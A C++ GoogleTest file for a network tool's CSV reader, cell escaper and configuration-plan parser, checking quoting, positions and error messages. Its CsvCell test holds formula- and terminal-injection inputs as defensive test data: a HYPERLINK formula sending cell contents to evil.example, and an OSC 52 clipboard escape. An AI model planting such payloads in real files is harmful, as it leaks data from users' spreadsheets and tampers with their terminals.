// The plan of apply: CSV as spreadsheets write it, and every error named with line and column.

#include <ostream>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "Csv.h"
#include "Plan.h"

namespace quernet::test {
namespace {

using cli::Change;
using cli::CsvField;
using cli::CsvReading;
using cli::CsvRecord;
using cli::Plan;
using cli::ReadCsv;
using cli::ReadPlan;

using namespace std::string_literals;

// Drops the positions and keeps one inner vector per record, so a whole reading can be compared
// with a literal.
std::vector<std::vector<std::string>> Texts(const CsvReading& reading) {
    std::vector<std::vector<std::string>> texts;
    for (const CsvRecord& record : reading.records) {
        texts.emplace_back();
        for (const CsvField& field : record) {
            texts.back().push_back(field.text);
        }
    }
    return texts;
}

TEST(ReadCsv, QuotedFieldsHoldCommasLineEndsAndQuotes) {
    // The input opens with a byte order mark, which must not end up in the first field. The empty
    // line gives no record, the two commas after the quoted field give two empty fields, and the
    // last record counts although no line end follows it.
    const CsvReading csv = ReadCsv(
        "\xEF\xBB\xBF"
        "a,\"b,c\",\"say \"\"hi\"\"\"\r\n\n\"two\nlines\",,\r\nlast,"s);
    EXPECT_FALSE(csv.errorAt);
    EXPECT_EQ(Texts(csv), (std::vector<std::vector<std::string>>{
                              {"a", "b,c", "say \"hi\""}, {"two\nlines", "", ""}, {"last", ""}}));
}

// Checks both directions: the exact cell that CsvCell writes, and that ReadCsv turns this cell
// back into the original text.
TEST(CsvCell, NoCellOpensAsAFormulaAndEveryCellReadsBackToItsText) {
    struct Row {
        const char* name;
        std::string text;
        std::string cell;
    };
    // A leading =, +, - or @ gets an apostrophe in front and quotes around the cell, but a lone
    // "-" stays plain. A text that already starts with an apostrophe gets a second one, so that
    // reading can take one off without loss. Control characters become \x escapes, and so does the
    // backslash itself; otherwise the text a\x41 would read back as aA. In the C1 row the literal
    // is split because "\x9B2J" would take the 2 as a further hex digit.
    const Row rows[] = {
        {"an ID", "0A1B2C", "0A1B2C"},
        {"a sum", "=1+2+3", "\"'=1+2+3\""},
        {"a plus", "+A1*10", "\"'+A1*10\""},
        {"a minus", "-2+3+4", "\"'-2+3+4\""},
        {"a function", "@SUM(1", "\"'@SUM(1\""},
        {"a link", "=HYPERLINK(\"http://evil.example/?\"&A1,\"Fix\")",
         "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Fix\"\")\""},
        {"a tab first", "\t=1", "\\x09=1"},
        {"a carriage return first", "\r=1", "\\x0D=1"},
        {"a text mark first", "'=1", "\"''=1\""},
        {"the Idx of a unit without one", "-", "-"},
        {"OSC 52", "\x1B]52;c;ZXZpbA==\x07", "\\x1B]52;c;ZXZpbA==\\x07"},
        {"C1 as a code point",
         "\xC2\x9B"
         "2J",
         "\\x9B2J"},
        {"a backslash", "a\\x41", "a\\x5Cx41"},
        {"a comma and quotes", "A,\"B\"", "\"A,\"\"B\"\"\""},
        {"a line end", "a\nb", "a\\x0Ab"},
        {"a letter beyond ASCII", "caf\xC3\xA9", "caf\xC3\xA9"},
    };
    for (const Row& row : rows) {
        const std::string cell = cli::CsvCell(row.text);
        EXPECT_EQ(cell, row.cell) << row.name;
        // The line end closes the record, as in a real file; the cell must come back as a single
        // record with a single field.
        const CsvReading reading = ReadCsv(cell + '\n');
        ASSERT_EQ(Texts(reading), (std::vector<std::vector<std::string>>{{row.text}})) << row.name;
    }
}

TEST(ReadCsv, FieldsKnowTheirLineAndColumn) {
    const CsvReading csv = ReadCsv("id,dhcp\n\n0A1B2C,\"1\"\n\"x\ny\",z");
    ASSERT_EQ(csv.records.size(), 3U);
    EXPECT_EQ(csv.records[1][1].at.line, 3);
    EXPECT_EQ(csv.records[1][1].at.column, 8);
    EXPECT_EQ(csv.records[2][1].at.line, 5);
    EXPECT_EQ(csv.records[2][1].at.column, 4);
}

struct CsvErrorCase {
    const char* name;
    std::string text;
    int line;
    int column;
};

// GoogleTest finds this by argument-dependent lookup and shows the case name in its output instead
// of the bytes of the struct.
void PrintTo(const CsvErrorCase& c, std::ostream* os) {
    *os << c.name;
}

class CsvErrorTest : public testing::TestWithParam<CsvErrorCase> {};

TEST_P(CsvErrorTest, NamesWhereTheTextCannotBeRead) {
    const CsvReading csv = ReadCsv(GetParam().text);
    // ASSERT rather than EXPECT, since the next lines dereference errorAt.
    ASSERT_TRUE(csv.errorAt);
    EXPECT_EQ(csv.errorAt->line, GetParam().line);
    EXPECT_EQ(csv.errorAt->column, GetParam().column);
    EXPECT_FALSE(csv.error.empty());
}

INSTANTIATE_TEST_SUITE_P(Texts, CsvErrorTest,
                         testing::Values(CsvErrorCase{"QuoteNotClosed", "a,b\nc,\"d\n", 2, 3},
                                         CsvErrorCase{"TextAfterClosingQuote", "a,\"b\"c\n", 1, 6},
                                         CsvErrorCase{"QuoteInsidePlainField", "a,b\nab\"c\n", 2,
                                                      3}),
                         [](const auto& info) { return std::string(info.param.name); });

const std::string HEADER = "id,dhcp,ip,netmask,gateway,idx\n";

TEST(ReadPlan, ReadsEveryKindOfLine) {
    const Plan plan = ReadPlan(HEADER +
                               "0A1B2C,0,10.0.0.99,255.255.255.0,10.0.0.254,1\n"
                               "0A1B2C,0,10.0.1.99,255.255.255.0,,2\n"
                               "3C4D5E,1,,,,\n"
                               "5E6F70 , 0 , 010.0.0.7 , 255.255.0.0 , , -\n"
                               "00A0B0,1,garbage read as nothing,,,1\n");
    // The streamed message is evaluated only when the assertion fails, so front() is not called on
    // an empty list.
    ASSERT_TRUE(plan.errors.empty()) << plan.errors.front().message;
    ASSERT_EQ(plan.changes.size(), 5U);
    const Change& second = plan.changes[1];
    EXPECT_EQ(second.id, "0A1B2C");
    EXPECT_TRUE(second.secondInterface);
    EXPECT_FALSE(second.dhcp);
    EXPECT_EQ(second.addresses.ip, "10.0.1.99");
    EXPECT_EQ(second.addresses.gateway, "0.0.0.0");
    EXPECT_EQ(second.idAt->line, 3);
    EXPECT_TRUE(plan.changes[2].dhcp);
    EXPECT_EQ(plan.changes[2].addresses.ip, "");
    EXPECT_EQ(plan.changes[3].id, "5E6F70");
    EXPECT_FALSE(plan.changes[3].secondInterface);
    EXPECT_EQ(plan.changes[3].addresses.ip, "10.0.0.7");
}

// Header names match whatever their case and the blanks around them; without an idx column the
// change is for the first interface.
TEST(ReadPlan, ColumnsInAnyOrderAndIdxLeftOut) {
    const Plan plan =
        ReadPlan("Gateway, IP,netmask,DHCP,id\n10.0.0.1,10.0.0.5,255.0.0.0,0,ABCDEF\n");
    ASSERT_TRUE(plan.errors.empty()) << plan.errors.front().message;
    ASSERT_EQ(plan.changes.size(), 1U);
    EXPECT_EQ(plan.changes[0].id, "ABCDEF");
    EXPECT_EQ(plan.changes[0].addresses.gateway, "10.0.0.1");
    EXPECT_FALSE(plan.changes[0].secondInterface);
}

struct PlanErrorCase {
    const char* name;
    std::string text;
    int line;
    int column;
    const char* says;  // a part of the message
};

void PrintTo(const PlanErrorCase& c, std::ostream* os) {
    *os << c.name;
}

class PlanErrorTest : public testing::TestWithParam<PlanErrorCase> {};

// Requires exactly one error per plan, so a single mistake must not set off follow-up errors.
TEST_P(PlanErrorTest, NamesLineAndColumnAndSendsNothing) {
    const Plan plan = ReadPlan(GetParam().text);
    ASSERT_EQ(plan.errors.size(), 1U);
    EXPECT_EQ(plan.errors[0].at.line, GetParam().line);
    EXPECT_EQ(plan.errors[0].at.column, GetParam().column);
    EXPECT_NE(plan.errors[0].message.find(GetParam().says), std::string::npos)
        << plan.errors[0].message;
}

// Also serves as the earlier line that a duplicate ID or address collides with; it ends in a line
// end so that more lines can be appended.
const std::string GOOD = "0A1B2C,0,10.0.0.9,255.255.255.0,,1\n";

INSTANTIATE_TEST_SUITE_P(
    Plans, PlanErrorTest,
    testing::Values(
        PlanErrorCase{"Empty", "", 1, 1, "empty"},
        PlanErrorCase{"UnknownColumn", "id,dhcp,ip,mask,netmask,gateway\n", 1, 12, "\"mask\""},
        PlanErrorCase{"MissingColumn", "id,dhcp,ip,netmask\n", 1, 1, "gateway"},
        PlanErrorCase{"ColumnTwice", "id,dhcp,ip,netmask,gateway,IP\n", 1, 28, "twice"},
        PlanErrorCase{"ShortLine", HEADER + "0A1B2C,0,10.0.0.9\n", 2, 10, "3 fields"},
        PlanErrorCase{"NoId", HEADER + " ,1,,,,\n", 2, 1, "id: no ID"},
        PlanErrorCase{"DhcpWord", HEADER + "0A1B2C,yes,,,,\n", 2, 8, "dhcp:"},
        PlanErrorCase{"IdxThree", HEADER + "0A1B2C,1,,,,3\n", 2, 13, "idx:"},
        PlanErrorCase{"DhcpOnSecondInterface", HEADER + "0A1B2C,1,,,,2\n", 2, 8, "second"},
        PlanErrorCase{"IpThreeFields", HEADER + "0A1B2C,0,10.0.0,255.0.0.0,,\n", 2, 10, "ip:"},
        PlanErrorCase{"NetmaskOver255", HEADER + "0A1B2C,0,10.0.0.1,256.0.0.0,,\n", 2, 19,
                      "netmask:"},
        PlanErrorCase{"GatewayPartly", HEADER + "0A1B2C,0,10.0.0.1,255.0.0.0,10,\n", 2, 29,
                      "gateway:"},
        PlanErrorCase{"IdTwice", HEADER + GOOD + "0a1b2c,1,,,,\n", 3, 1, "already on line 2"},
        PlanErrorCase{"SameFixedAddressTwice",
                      HEADER + GOOD + "3C4D5E,0,10.0.0.009,255.255.255.0,,\n", 3, 10,
                      "10.0.0.9 is already given on line 2"},
        PlanErrorCase{"CsvBrokenInLineSeven",
                      HEADER + GOOD + "1,1,,,,\n2,1,,,,\n3,1,,,,\n4,1,,,,\n5,1,,\"x,,\n", 7, 6,
                      "quote"}),
    [](const auto& info) { return std::string(info.param.name); });

TEST(ReadPlan, EveryErrorIsNamedNotOnlyTheFirst) {
    const Plan plan = ReadPlan(HEADER + GOOD + "3C4D5E,2,,,,\n" + GOOD + "5E6F70,0,1.2.3,,,\n");
    ASSERT_EQ(plan.errors.size(), 3U);
    EXPECT_EQ(plan.errors[0].at.line, 3);
    EXPECT_EQ(plan.errors[1].at.line, 4);
    EXPECT_EQ(plan.errors[2].at.line, 5);
}

}  // namespace
}  // namespace quernet::test
